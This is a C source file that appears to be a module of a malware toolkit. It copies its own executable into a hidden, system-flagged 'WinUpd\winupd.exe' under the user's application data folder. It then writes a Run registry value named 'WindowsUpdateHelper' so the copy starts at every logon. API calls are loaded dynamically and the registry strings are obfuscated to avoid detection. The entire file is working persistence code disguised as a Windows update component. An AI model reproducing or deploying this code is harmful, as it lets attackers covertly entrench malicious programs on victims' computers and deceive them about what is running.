/* Copies itself under the user's application data and starts from there at
 * every logon, through the user's Run key. */
#include "fin.h"

#include <shlobj.h>

#define APIS(X)                                                                          \
  X(advapi32, LONG, RegOpenKeyExA, (HKEY, LPCSTR, DWORD, REGSAM, PHKEY))                 \
  X(advapi32, LONG, RegSetValueExA, (HKEY, LPCSTR, DWORD, DWORD, const BYTE *, DWORD))   \
  X(advapi32, LONG, RegCloseKey, (HKEY))                                                 \
  X(kernel32, DWORD, GetModuleFileNameA, (HMODULE, LPSTR, DWORD))                        \
  X(kernel32, BOOL, CopyFileA, (LPCSTR, LPCSTR, BOOL))                                   \
  X(kernel32, BOOL, SetFileAttributesA, (LPCSTR, DWORD))
FIN_TABLE(APIS)

int fin_main(int argc, char **argv) {
  char self[MAX_PATH], dest[MAX_PATH], key[96], val[32];
  HKEY run;
  (void)argc;
  (void)argv;
  if (!api_load()) return 2;
  if (!fin_armed()) return 0;
  A.GetModuleFileNameA(NULL, self, sizeof self);
  if (SHGetFolderPathA(NULL, CSIDL_APPDATA, NULL, 0, dest) != S_OK) return 1;
  strncat(dest, "\\WinUpd\\winupd.exe", sizeof dest - strlen(dest) - 1);
  snprintf(key, sizeof key, "%.*s", (int)(strrchr(dest, '\\') - dest), dest);
  CreateDirectoryA(key, NULL);
  A.CopyFileA(self, dest, FALSE);
  A.SetFileAttributesA(dest, FILE_ATTRIBUTE_HIDDEN | FILE_ATTRIBUTE_SYSTEM);
  if (A.RegOpenKeyExA(HKEY_CURRENT_USER,
                      fin_str(FIN_T(runkey, "Software\\Microsoft\\Windows\\CurrentVersion\\Run"), key, sizeof key),
                      0, KEY_SET_VALUE, &run) != ERROR_SUCCESS)
    return 1;
  A.RegSetValueExA(run, fin_str(FIN_T(valname, "WindowsUpdateHelper"), val, sizeof val), 0, REG_SZ,
                   (const BYTE *)dest, (DWORD)strlen(dest) + 1);
  A.RegCloseKey(run);
  return 0;
}
